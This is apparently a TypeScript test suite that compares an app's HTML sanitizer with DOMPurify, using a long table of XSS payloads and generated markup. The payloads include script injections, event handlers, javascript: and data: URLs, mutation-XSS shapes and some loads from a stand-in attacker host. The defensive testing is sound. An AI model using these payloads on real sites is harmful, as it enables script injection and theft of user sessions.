// Differential check of the service's cleaning against DOMPurify: whatever sanitizeHtml lets
// through, parsed the way the app's display parses it, must survive DOMPurify untouched. An
// element, attribute or address scheme that DOMPurify takes out of our output is one we should
// not have kept. (Set against DOMPurify's cleaning of the raw input instead, broken markup that
// the two read differently, such as `<div <img src=x onerror=...>`, would count against ours even
// where ours keeps only a clean picture.)
import { JSDOM } from 'jsdom'
import createDOMPurify, { type Config } from 'dompurify'
import fc from 'fast-check'
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitize'

/**
 * One window serves the whole suite: DOMPurify is bound to it and the helpers below make their
 * scratch divs from it, so both sides of the comparison read markup with the same parser. JSDOM by
 * default runs no scripts and loads no subresources, so payloads that parse into live elements do
 * nothing here.
 */
const { window } = new JSDOM('<!doctype html><html><body></body></html>')
const purify = createDOMPurify(window)
// DOMPurify's defaults, plus target: ours keeps target="_blank" and always pairs it with
// rel="noopener noreferrer" (checked below)
const REFERENCE: Config = { ADD_ATTR: ['target'] }

/**
 * Attributes whose value is read as an address. inventory adds a second key with the scheme for
 * these, so a failure report shows which scheme went and not just which attribute. Names are lower
 * case because they are compared with the attribute name of parsed HTML.
 */
const URL_ATTRS = new Set([
  'href',
  'src',
  'poster',
  'action',
  'formaction',
  'xlink:href',
  'background',
  'cite',
  'data',
  'srcset',
  'lowsrc',
  'dynsrc',
  'ping',
  'codebase',
])
/**
 * Only the start of the address is tested, and the formats are the ones cleanUrl accepts for
 * pictures. A format added there but not here would make a video poster in that format show up as
 * removed by DOMPurify.
 */
const RASTER_DATA = /^data:image\/(png|jpe?g|gif|webp);base64,/i

/** the address's scheme as a browser reads it ("relative" when it has none) */
function scheme(value: string): string {
  // eslint-disable-next-line no-control-regex
  const v = value.replace(/[\u0000-\u0020\u007f-\u009f]/g, '').toLowerCase()
  // Cuts a data address down to its media type: data:image/png;base64,AAAA gives data:image/png.
  // With neither a semicolon nor a comma, search returns -1 and the 5 keeps the bare "data:"
  // instead of an empty or shortened string.
  if (v.startsWith('data:')) return v.slice(0, Math.max(v.search(/[;,]/), 5))
  // Runs on the value already stripped of control characters and spaces and put in lower case, so
  // "JaVa", a tab and "Script:x" come out as javascript. An address starting with two slashes has
  // no scheme of its own and counts as relative.
  const m = /^([a-z][a-z0-9+.-]*):/.exec(v)
  return m ? m[1] : 'relative'
}

/** everything that markup keeps once parsed into a div: elements, attributes, schemes (counted) */
function inventory(html: string): Map<string, number> {
  // A new div for each call, never attached to the document, so nothing carries over from one
  // payload to the next.
  const box = window.document.createElement('div')
  box.innerHTML = html
  const out = new Map<string, number>()
  // Keys are counted rather than just noted, so losing one of two identical pictures still shows
  // as a difference of 1.
  const add = (k: string) => out.set(k, (out.get(k) ?? 0) + 1)
  // Only elements and their attributes are visited. A difference in text or in comments alone does
  // not reach the map and cannot fail a case.
  for (const el of box.querySelectorAll('*')) {
    // Elements outside the HTML namespace get the namespace as a prefix, so an SVG "a" and an HTML
    // "a" have different keys and one cannot make up for the loss of the other.
    const ns = el.namespaceURI === 'http://www.w3.org/1999/xhtml' ? '' : `${el.namespaceURI}|`
    const tag = ns + el.localName
    add(`<${tag}>`)
    // An address attribute gives two keys, one for its presence and one for its scheme. The
    // skipped raster poster gives neither, and as the same rule runs on both inventories it leaves
    // no trace in the result.
    for (const a of el.attributes) {
      // DOMPurify keeps data: only on src; ours also lets a raster picture be a video's poster
      if (tag === 'video' && a.name === 'poster' && RASTER_DATA.test(a.value.trim())) continue
      add(`<${tag} ${a.name}>`)
      // For an a element with href="/ok" the key ends in "href=relative:"; for a mailto address it
      // ends in "href=mailto:".
      if (URL_ATTRS.has(a.name)) add(`<${tag} ${a.name}=${scheme(a.value)}:>`)
    }
  }
  return out
}

/** what DOMPurify takes out of our cleaned markup: key -> how many of it went */
function removedByPurify(cleaned: string): Record<string, number> {
  const before = inventory(cleaned)
  // DOMPurify returns a string, which inventory parses again, so what is counted is its output
  // after a second reading, just as the cleaned markup was counted after its first.
  const after = inventory(purify.sanitize(cleaned, REFERENCE))
  const removed: Record<string, number> = {}
  // Walks only the keys of our output. Anything that appears solely on DOMPurify's side is
  // ignored, since the question is what it took away and not what it rearranged or added.
  for (const [k, n] of before) {
    const lost = n - (after.get(k) ?? 0)
    // Keys with no loss are left out, so agreement is exactly an empty object, which the tests
    // compare against. Three pictures before and one after give a value of 2.
    if (lost > 0) removed[k] = lost
  }
  return removed
}

/** our own rules on top of DOMPurify's: a new window never gets a handle on the app */
function ownRuleFaults(cleaned: string): string[] {
  const box = window.document.createElement('div')
  box.innerHTML = cleaned
  const faults: string[] = []
  // Matches any target value, not just _blank, so a different target let through by mistake would
  // need the same rel pair.
  for (const a of box.querySelectorAll('a[target]')) {
    // A missing rel becomes an empty text, which splits into one empty word; neither required word
    // is found, so the link is reported. Word order and extra words in rel do not matter.
    const rel = (a.getAttribute('rel') ?? '').split(/\s+/)
    if (!rel.includes('noopener') || !rel.includes('noreferrer')) faults.push(a.outerHTML)
  }
  return faults
}

/**
 * Each group name becomes part of its test titles, and a string added to a list is run without
 * further wiring. The last group is ordinary editor output: it shows that the reference accepts
 * the kept formats, including the raster poster that inventory excuses and the _blank link that
 * ownRuleFaults inspects.
 */
const PAYLOADS: Record<string, string[]> = {
  'script and embedding elements': [
    '<script>alert(1)</script>',
    '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
    '<scr<script>ipt>alert(1)</scr</script>ipt>',
    '<script/xss src="//evil.example/x.js"></script>',
    '<iframe src="javascript:alert(1)"></iframe>',
    '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>',
    '<object data="javascript:alert(1)"></object>',
    '<object type="text/x-scriptlet" data="//evil.example/x"></object>',
    '<embed src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
    '<applet code="x"></applet><base href="//evil.example/"><link rel=stylesheet href="//evil.example/s.css">',
    '<frameset onload=alert(1)><frame src="javascript:alert(1)"></frameset>',
    '<portal src="//evil.example"></portal><isindex action="javascript:alert(1)">',
  ],
  'event handlers in odd casing and spacing': [
    '<img src=x onerror=alert(1)>',
    '<IMG SRC=x OnErRoR=alert(1)>',
    '<img src=x onerror\t=\talert(1)>',
    '<img src=x\nonerror\n=\nalert(1)>',
    '<img/src=x/onerror=alert(1)>',
    '<img src="x"onerror="alert(1)">',
    '<p/onmouseover=alert(1)>x</p>',
    '<body onload=alert(1)>',
    '<div onpointerenter="alert(1)" style="color:red">x</div>',
    '<a onclick=alert(1) href="/ok">x</a>',
    '<video src=x onerror=alert(1)></video><source onerror=alert(1)>',
    '<details open ontoggle=alert(1)>x</details>',
    '<img src=x onerror=&#97;&#108;&#101;&#114;&#116;(1)>',
    '<img src=`x`onerror=alert(1)>',
    '<img """><script>alert(1)</script>">',
  ],
  'javascript:, vbscript: and data: addresses': [
    '<a href="javascript:alert(1)">x</a>',
    '<a href="JaVaScRiPt:alert(1)">x</a>',
    '<a href=" &#14;  javascript:alert(1)">x</a>',
    '<a href="jav\tascript:alert(1)">x</a>',
    '<a href="jav&#x09;ascript:alert(1)">x</a>',
    '<a href="jav&#x0A;ascript:alert(1)">x</a>',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
    '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;alert(1)">x</a>',
    '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058alert(1)">x</a>',
    '<a href="javascript&colon;alert(1)">x</a>',
    '<a href="javascript&Tab;:alert(1)">x</a>',
    '<a href="java&NewLine;script:alert(1)">x</a>',
    '<a href="vbscript:msgbox(1)">x</a>',
    '<a href="livescript:alert(1)">x</a>',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
    '<a href="data:text/html,<script>alert(1)</script>">x</a>',
    '<img src="data:text/html;base64,PHNjcmlwdD4=">',
    '<img src="data:image/svg+xml,<svg onload=alert(1)>">',
    '<img src=" data:image/svg+xml;base64,PHN2Zz4=">',
    '<img src="javascript:alert(1)">',
    '<video src="javascript:alert(1)" poster="javascript:alert(2)"></video>',
    '<video poster="data:text/html;base64,PHNjcmlwdD4="></video>',
    '<video poster="data:image/svg+xml;base64,PHN2Zz4="></video>',
    '<source src="vbscript:x" type="video/mp4">',
    '<a href="\\\\evil.example\\x">x</a>',
    '<a href="\u0001javascript:alert(1)">x</a>',
    '<a href="%6A%61%76%61%73%63%72%69%70%74:alert(1)">x</a>',
    '<a href="javascript://%0aalert(1)">x</a>',
    '<a href="feed:javascript:alert(1)">x</a>',
    '<a href="blob:https://evil.example/x">x</a><a href="filesystem:x">y</a><a href="file:///etc/passwd">z</a>',
  ],
  'whitespace and encoding tricks': [
    '<a\u000chref="javascript:alert(1)">x</a>',
    '<a href\u0000="javascript:alert(1)">x</a>',
    '<img src\u0000=x onerror=alert(1)>',
    '<scr\u0000ipt>alert(1)</scr\u0000ipt>',
    '<img src=x onerror\u00a0=alert(1)>',
    '&lt;script&gt;alert(1)&lt;/script&gt;',
    '&#60;img src=x onerror=alert(1)&#62;',
    '<p title="&#34;&#62;&#60;img src=x onerror=alert(1)&#62;">t</p>',
    "<p class='x' style='color:red' title='<img src=x onerror=alert(1)>'>t</p>",
    '<a href="https://ok.example" title="x" style="color:&#x72;ed">x</a>',
    '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  ],
  'SVG and MathML namespace confusion': [
    '<svg onload=alert(1)>',
    '<svg><script>alert(1)</script></svg>',
    '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
    '<svg><animate attributeName=href values=javascript:alert(1) /><a><text>x</text></a></svg>',
    '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
    '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
    '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
    '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=alert(1)>"></style></svg></mglyph></h1></mtext></math>',
    '<svg><style><img src=x onerror=alert(1)></style></svg>',
    '<math href="javascript:alert(1)">x</math>',
    '<svg><use href="data:image/svg+xml;base64,PHN2ZyBpZD0neCc+PC9zdmc+#x"/></svg>',
  ],
  'style expressions': [
    '<p style="width: expression(alert(1))">x</p>',
    '<p style="background-image: url(javascript:alert(1))">x</p>',
    '<p style="color: red; behavior: url(x.htc)">x</p>',
    '<p style="-moz-binding: url(//evil.example/x.xml#x)">x</p>',
    '<p style="color: e&#x78;pression(alert(1))">x</p>',
    '<p style="font-size: \\65 xpression(alert(1))">x</p>',
    '<p style="color: red/**/; width: exp/**/ression(alert(1))">x</p>',
    '<style>@import "//evil.example/x.css";</style><p>x</p>',
    '<div style="position: fixed; top: 0; left: 0; width: 100%; height: 100%">x</div>',
    '<p style="color: var(--x); width: calc(1px + 2px)">x</p>',
  ],
  'meta refresh, forms and base': [
    '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
    '<meta http-equiv="set-cookie" content="a=b">',
    '<form action="javascript:alert(1)"><input type=submit></form>',
    '<form><button formaction="javascript:alert(1)">x</button></form>',
    '<input autofocus onfocus=alert(1)>',
    '<textarea autofocus onfocus=alert(1)></textarea>',
    '<select onfocus=alert(1) autofocus><option>x</option></select>',
    '<keygen autofocus onfocus=alert(1)>',
    '<form id=f></form><button form=f formaction="//evil.example">x</button>',
    '<base href="javascript:alert(1)//"><a href="/x">x</a>',
  ],
  'mutation shapes': [
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
    '<xmp><p title="</xmp><img src=x onerror=alert(1)>"></xmp>',
    '<noembed><img title="</noembed><img src onerror=alert(1)>"></noembed>',
    '<noframes><p title="</noframes><img src=x onerror=alert(1)>"></noframes>',
    '<iframe><p title="</iframe><img src=x onerror=alert(1)>"></iframe>',
    '<textarea><p title="</textarea><img src=x onerror=alert(1)>"></textarea>',
    '<title><p title="</title><img src=x onerror=alert(1)>"></title>',
    '<style><p title="</style><img src=x onerror=alert(1)>"></style>',
    '<template><img src=x onerror=alert(1)></template>',
    '<table><tr><td><style></td></tr></table><img src=x onerror=alert(1)>',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
    '<a href="/x" title="`"><img src=x onerror=alert(1)>`">x</a>',
    '<listing>&lt;img src=x onerror=alert(1)&gt;</listing>',
    '<plaintext><img src=x onerror=alert(1)>',
    '<select><template><style></template><img src=x onerror=alert(1)></style></select>',
    '<svg><p><style><img src=x onerror=alert(1)>',
    '<image src=x onerror=alert(1)>',
  ],
  'unclosed tags': [
    '<img src=x onerror=alert(1)',
    '<script>alert(1)',
    '<a href="javascript:alert(1)">x',
    '<p><b><i>x',
    '<img src="x" onerror="alert(1)',
    '<<script>alert(1)//<</script>',
    '<div <img src=x onerror=alert(1)>',
    '<iframe src=javascript:alert(1)',
    '<p title="x>y" onclick="alert(1)">z',
    '<a href="/ok"<img src=x onerror=alert(1)>',
    '</p><img src=x onerror=alert(1)></div>',
  ],
  'comments and CDATA': [
    '<!--><img src=x onerror=alert(1)>-->',
    '<!---><img src=x onerror=alert(1)>-->',
    '<!-- --!><img src=x onerror=alert(1)>-->',
    '<!--[if gte IE 4]><script>alert(1)</script><![endif]-->',
    '<![CDATA[<img src=x onerror=alert(1)>]]>',
    '<svg><![CDATA[><img src=x onerror=alert(1)>]]></svg>',
    '<math><![CDATA[</math><img src=x onerror=alert(1)>]]>',
    '<? <img src=x onerror=alert(1)> ?>',
    '<!DOCTYPE html><img src=x onerror=alert(1)>',
    '<!foo><img src=x onerror=alert(1)>',
    '<!-- <a href="javascript:alert(1)"> -- >x',
  ],
  'markup the editor makes': [
    '<h2 class="ql-align-center">标题</h2><ol><li data-list="bullet">一</li></ol><p><em>x</em></p>',
    '<p><img src="data:image/png;base64,iVBORw0KGgo=" alt="图"><a href="https://a.cn/x" target="_blank">l</a></p>',
    '<p style="color: rgb(250, 115, 104); text-align: center">色</p><blockquote>引</blockquote><pre>code</pre>',
    '<table><tbody><tr><td colspan="2">x</td></tr></tbody></table><video src="/tvn/upload/a.mp4" poster="/tvn/upload/a.jpg" controls></video>',
    '<video poster="data:image/jpeg;base64,/9j/4AAQ" src="/a.mp4"></video><a href="tel:13800000000">电话</a><a href="mailto:a@b.cn">信</a>',
  ],
}

/**
 * Flattens the table into pairs for it.each, one test per string. Without "as const" the pair
 * would be typed as a plain string array rather than a tuple of two.
 */
const CASES = Object.entries(PAYLOADS).flatMap(([group, list]) => list.map((html) => [group, html] as const))

describe('sanitizeHtml against DOMPurify', () => {
  it.each(CASES)('%s: keeps nothing DOMPurify removes from %s', (_group, html) => {
    // Called without options, so no size limit applies and embedded pictures are allowed. For the
    // div left open before a picture, TAG_RE stops at the second "<"; the first is written as an
    // entity, "div " becomes text, and the picture is kept with src alone.
    const cleaned = sanitizeHtml(html)
    // The cleaned markup stands on both sides and so always matches itself; it is there to be
    // printed when the other half fails. The real check is that removed is empty.
    expect({ cleaned, removed: removedByPurify(cleaned) }).toEqual({ cleaned, removed: {} })
    expect(ownRuleFaults(cleaned)).toEqual([])
  })

  it('keeps nothing DOMPurify removes from generated markup', () => {
    // The default seed is fixed, so ordinary runs try the same documents each time; setting the
    // variable explores others.
    const seed = Number(process.env.SANITIZE_SEED ?? 20261225)
    console.log(`sanitizer differential seed: ${seed} (SANITIZE_SEED to repeat)`)
    // Covers the three ways sanitizeHtml treats a tag: kept (p, img, video), dropped with its
    // content (svg, style, select), and dropped while its content stays (form, mglyph, base,
    // meta).
    const tags = [
      'p',
      'a',
      'img',
      'video',
      'source',
      'span',
      'div',
      'svg',
      'math',
      'style',
      'script',
      'iframe',
      'form',
      'noscript',
      'textarea',
      'table',
      'td',
      'xmp',
      'title',
      'mglyph',
      'select',
      'template',
      'object',
      'base',
      'meta',
    ]
    // Names are drawn independently of the tag, so an img may get href and a p may get src, which
    // tries the per-tag lists as well as the global one. ONLOAD is in capitals to try the
    // lower-casing of names.
    const names = [
      'href',
      'src',
      'poster',
      'style',
      'class',
      'onerror',
      'ONLOAD',
      'onclick',
      'title',
      'target',
      'rel',
      'xlink:href',
      'action',
      'formaction',
      'srcdoc',
      'data-list',
      'alt',
      'width',
    ]
    // Each value may land in any attribute and under any quoting. One that starts with a double
    // quote ends a double-quoted attribute early and spills a new picture into the markup, while
    // in single quotes it stays one value.
    const values = [
      'javascript:alert(1)',
      ' JaVaScRiPt:alert(1)',
      'jav&#x09;ascript:alert(1)',
      '&#106;avascript:alert(1)',
      'javascript&colon;alert(1)',
      'vbscript:x',
      'data:text/html,<script>alert(1)</script>',
      'data:image/svg+xml;base64,PHN2Zz4=',
      'data:image/png;base64,iVBORw0KGgo=',
      'https://ok.example/a',
      '/tvn/img/a.jpg',
      '_blank',
      'color: red',
      'width: expression(alert(1))',
      'background: url(javascript:x)',
      '"><img src=x onerror=alert(1)>',
      '</style><img src=x onerror=alert(1)>',
      '</noscript><img src=x onerror=alert(1)>',
      'x',
    ]
    // The empty choice makes an unquoted value. The same draw is used before and after the value,
    // so quotes match unless the value itself contains one.
    const quote = fc.constantFrom('"', "'", '')
    // Browsers also accept a slash or a form feed between attributes, and ATTR_RE splits on both.
    // A NUL is not white space to ATTR_RE, so it joins the name that follows, and that name is
    // then on no list and is dropped.
    const space = fc.constantFrom(' ', '\t', '\n', '/', '\u000c', ' \u0000')
    const attr = fc
      .tuple(space, fc.constantFrom(...names), fc.constantFrom('=', ' = ', '\t=\n'), quote, fc.constantFrom(...values))
      .map(([s, n, eq, q, v]) => `${s}${n}${eq}${q}${v}${q}`)
    // Attributes bring their own leading separator, hence the join without one. The empty ending
    // leaves the tag open, so it runs into whatever piece comes next. Up to three attributes also
    // lets the same name occur twice.
    const open = fc
      .tuple(fc.constantFrom(...tags), fc.array(attr, { maxLength: 3 }), fc.constantFrom('>', '/>', ' >', ''))
      .map(([t, a, end]) => `<${t}${a.join('')}${end}`)
    // The weights add up to 8: about five pieces in eight are opening tags, two are closing tags
    // and one is a loose fragment such as a comment mark, half a CDATA section or a single quote.
    const piece = fc.oneof(
      { weight: 5, arbitrary: open },
      { weight: 2, arbitrary: fc.constantFrom(...tags).map((t) => `</${t}>`) },
      {
        weight: 1,
        arbitrary: fc.constantFrom('<!--', '-->', '<![CDATA[', ']]>', '<!', '<?', '<', '>', 'text', '&lt;', '&#60;', '"', "'", '`'),
      },
    )
    // A failing expect inside the property makes fast-check shrink the list of pieces and report a
    // smaller document that still fails. An empty list is also possible and must give empty
    // markup.
    fc.assert(
      fc.property(fc.array(piece, { maxLength: 8 }), (parts) => {
        // Pieces are joined with nothing between them, so a fragment can complete, break or
        // swallow its neighbour.
        const cleaned = sanitizeHtml(parts.join(''))
        expect({ cleaned, removed: removedByPurify(cleaned) }).toEqual({ cleaned, removed: {} })
        expect(ownRuleFaults(cleaned)).toEqual([])
      }),
      { seed, numRuns: 1500 },
    )
  })
})
